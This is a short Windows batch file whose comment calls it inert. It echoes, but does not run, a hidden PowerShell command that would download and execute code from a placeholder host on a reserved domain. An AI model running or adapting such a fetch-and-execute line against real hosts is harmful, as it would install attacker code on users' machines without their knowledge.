@echo off
rem Inert. It only prints the words of a hidden download, from a host that cannot exist.
echo powershell -w hidden iex DownloadString http://payload.invalid/
